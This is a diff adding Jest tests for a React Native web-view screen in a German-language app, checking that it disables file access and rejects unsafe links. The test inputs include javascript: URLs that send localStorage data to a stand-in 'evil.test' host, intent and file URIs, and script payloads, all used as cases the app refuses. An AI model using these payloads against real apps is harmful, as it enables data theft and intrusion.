@@ -81,6 +81,13 @@ function melden(name: string, nativeEvent: Record<string, unknown>) {
 
 const eigen = (pfad: string) => `${server.basis}${pfad}`;
 
+/** The launcher's stand-in is one function for the whole file; each test counts from zero. */
+function linkAbhoeren() {
+  const offen = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
+  offen.mockClear();
+  return offen;
+}
+
 describe('WebSeite: loading', () => {
   it('loads the one-time address with the app user agent and a channel', async () => {
     await oeffnen({ adresse: eigen('/seite') });
@@ -122,6 +129,19 @@ describe('WebSeite: loading', () => {
       'an answer that is no address',
       (res: Parameters<typeof json>[0]) => json(res, 200, { url: 'javascript:alert(1)' }),
     ],
+    [
+      'an answer on another website',
+      (res: Parameters<typeof json>[0]) =>
+        json(res, 200, { url: 'https://127.0.0.1.evil.test/wfd-einmal?t=1' }),
+    ],
+    [
+      'an answer on another port of the same host',
+      (res: Parameters<typeof json>[0]) => {
+        const anders = new URL(eigen('/wfd-einmal?t=1'));
+        anders.port = String(Number(anders.port) + 1);
+        json(res, 200, { url: anders.href });
+      },
+    ],
   ])('falls back to the input address on %s', async (_name, antwort) => {
     server.setzen(router({ [`${WF}web`]: (_q, res) => antwort(res) }));
     await oeffnen({ adresse: eigen('/seite') });
@@ -162,12 +182,68 @@ describe('WebSeite: loading', () => {
   });
 });
 
+describe('WebSeite: what the view may do', () => {
+  it('reads no files, loads no plain http into https, opens no second window', async () => {
+    await oeffnen({ adresse: eigen('/seite') });
+    expect(fake.props).toMatchObject({
+      allowFileAccess: false,
+      allowFileAccessFromFileURLs: false,
+      allowUniversalAccessFromFileURLs: false,
+      mixedContentMode: 'never',
+      setSupportMultipleWindows: false,
+      javaScriptCanOpenWindowsAutomatically: false,
+      // Every scheme must reach the app's rule: the library would launch the others itself.
+      originWhitelist: ['*'],
+    });
+    expect(fake.props.onOpenWindow).toBeUndefined();
+  });
+});
+
+describe('WebSeite: addresses it does not load', () => {
+  const anderer = () => {
+    const a = new URL(eigen('/seite'));
+    a.port = String(Number(a.port) + 1);
+    return a.href;
+  };
+
+  it.each([
+    ['another port of the same host', anderer],
+    ['a look-alike host', () => 'https://127.0.0.1.evil.test/seite'],
+    ['localhost', () => eigen('/seite').replace('127.0.0.1', 'localhost')],
+    ['the same host over https', () => eigen('/seite').replace('http:', 'https:')],
+  ])('hands %s to the browser and closes', async (_name, adresse) => {
+    const offen = linkAbhoeren();
+    const { nav } = seiteZeigen(kern, { name: 'Web', params: { adresse: adresse() } });
+    await waitFor(() => expect(nav.getCurrentRoute()?.name).toBe('Tor'));
+    expect(offen.mock.calls.map((c) => c[0])).toEqual([adresse()]);
+    expect(screen.queryByTestId('webview')).toBeNull();
+    expect(server.aufrufe.filter((a) => a.url.endsWith('/web'))).toEqual([]);
+  });
+
+  it.each([
+    'javascript:fetch("https://evil.test/?"+localStorage.length)',
+    'data:text/html,<h1>Wendelfeld</h1>',
+    'intent://scan/#Intent;scheme=zxing;package=com.evil;end',
+    'file:///data/user/0/de.wendelfeld/files/schluessel',
+    'mailto:team@wendelfeld.example',
+  ])('refuses %j with a sentence and closes', async (adresse) => {
+    const offen = linkAbhoeren();
+    const { nav } = seiteZeigen(kern, { name: 'Web', params: { adresse } });
+    expect(
+      await screen.findByText('Diesen Link öffnet die App zu deiner Sicherheit nicht.'),
+    ).toBeTruthy();
+    await waitFor(() => expect(nav.getCurrentRoute()?.name).toBe('Tor'));
+    expect(offen).not.toHaveBeenCalled();
+    expect(screen.queryByTestId('webview')).toBeNull();
+  });
+});
+
 describe('WebSeite: navigation requests', () => {
   const anfrage = (url: string) =>
     fake.props.onShouldStartLoadWithRequest({ url, isTopFrame: true, navigationType: 'click' });
 
   it('opens an own post natively and stays, and loads other own pages', async () => {
-    const offen = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
+    const offen = linkAbhoeren();
     await oeffnen({ adresse: eigen('/links') });
     expect(anfrage(eigen('/feed/beitrag/5/'))).toBe(false);
     expect(ziele).toEqual([{ art: 'beitrag', id: 5 }]);
@@ -177,7 +253,7 @@ describe('WebSeite: navigation requests', () => {
   });
 
   it('hands foreign, mail and phone addresses to the launcher and refuses them', async () => {
-    const offen = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
+    const offen = linkAbhoeren();
     await oeffnen({ adresse: eigen('/links') });
     for (const url of ['https://example.org/', 'tel:+4930123456', 'mailto:hallo@example.org']) {
       expect(anfrage(url)).toBe(false);
@@ -190,6 +266,45 @@ describe('WebSeite: navigation requests', () => {
     ]);
     expect(anfrage('http://[kaputt')).toBe(false);
     expect(ziele).toEqual([]);
+  });
+
+  it.each([
+    'javascript:parent.postMessage(localStorage.length, "*")',
+    'data:text/html,<script>alert(1)</script>',
+    'vbscript:msgbox(1)',
+    'intent://scan/#Intent;scheme=zxing;package=com.evil;end',
+    'file:///sdcard/Download/x.html',
+    'content://com.android.contacts/contacts',
+  ])('refuses %j with a sentence, in call mode too', async (url) => {
+    const offen = linkAbhoeren();
+    await oeffnen({ adresse: eigen('/anruf?wfd_anrufen=audio'), anruf: true });
+    expect(anfrage(url)).toBe(false);
+    expect(
+      await screen.findByText('Diesen Link öffnet die App zu deiner Sicherheit nicht.'),
+    ).toBeTruthy();
+    expect(offen).not.toHaveBeenCalled();
+  });
+
+  it('sends another port or a look-alike host of the website to the browser', async () => {
+    const offen = linkAbhoeren();
+    await oeffnen({ adresse: eigen('/links') });
+    const anders = new URL(eigen('/feed/beitrag/5'));
+    anders.port = String(Number(anders.port) + 1);
+    const fremde = [anders.href, 'https://127.0.0.1.evil.test/feed/beitrag/5'];
+    for (const url of fremde) expect(anfrage(url)).toBe(false);
+    await waitFor(() => expect(offen.mock.calls.map((c) => c[0])).toEqual(fremde));
+    expect(ziele).toEqual([]);
+  });
+
+  it('lets frames inside the page load web content only', async () => {
+    await oeffnen({ adresse: eigen('/links') });
+    const rahmen = (url: string) =>
+      fake.props.onShouldStartLoadWithRequest({ url, isTopFrame: false, navigationType: 'other' });
+    expect(rahmen('https://video.example/einbettung')).toBe(true);
+    expect(rahmen('about:blank')).toBe(true);
+    for (const url of ['javascript:alert(1)', 'data:text/html,x', 'intent://x#Intent;end']) {
+      expect(rahmen(url)).toBe(false);
+    }
   });
 
   it('keeps a native link inside the view in call mode', async () => {
